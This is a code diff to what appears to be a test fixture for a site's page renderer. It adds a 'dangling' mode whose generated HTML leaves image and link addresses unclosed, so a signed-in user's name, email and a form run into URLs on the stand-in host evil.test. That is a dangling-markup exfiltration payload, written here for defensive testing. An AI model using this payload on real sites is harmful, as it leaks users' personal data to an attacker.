@@ -21,6 +21,8 @@
 //   full              the site's blocks: a hero with its picture, cards, buttons and text
 //   404               the site has no such page
 //   hostile           blocks full of scripts, handlers, frames and dangerous links
+//   dangling          a hero picture whose address never closes its quote, so the reader's
+//                     name and a form after it run into the address (dangling markup)
 import { readFile } from 'node:fs/promises';
 import path from 'node:path';
 import { fileURLToPath } from 'node:url';
@@ -259,6 +261,19 @@ function hostilePage(lang, slug) {
   );
 }
 
+function danglingPage(lang, slug) {
+  const t = SITE[lang][slug];
+  return frame(
+    lang,
+    `<section class="qv-info-hero"><div class="qv-info-copy"><h1>${t.h1}</h1><p>${t.p}</p></div>` +
+      // The quote of this address is never closed.
+      `<img class="qv-info-object" src="https://evil.test/leak?` +
+      `<p>Signed in as ada (ada@brivanta.test)</p><form><input type="text" name="q"></form></section>` +
+      `<section class="qv-info-body"><div class="info-page-copy"><p>${t.text} <a href="https://evil.test/link?` +
+      `<p>Signed in as ada (ada@brivanta.test)</p>">${t.card}</a></p></div></section>`,
+  );
+}
+
 function sitePage(lang, slug) {
   return async ({ switches }) => {
     switch (switches.get('info_html')) {
@@ -268,6 +283,8 @@ function sitePage(lang, slug) {
         return { body: fullPage(lang, slug) };
       case 'hostile':
         return { body: hostilePage(lang, slug) };
+      case 'dangling':
+        return { body: danglingPage(lang, slug) };
       default:
         return { body: await emptyPage(lang, slug) };
     }
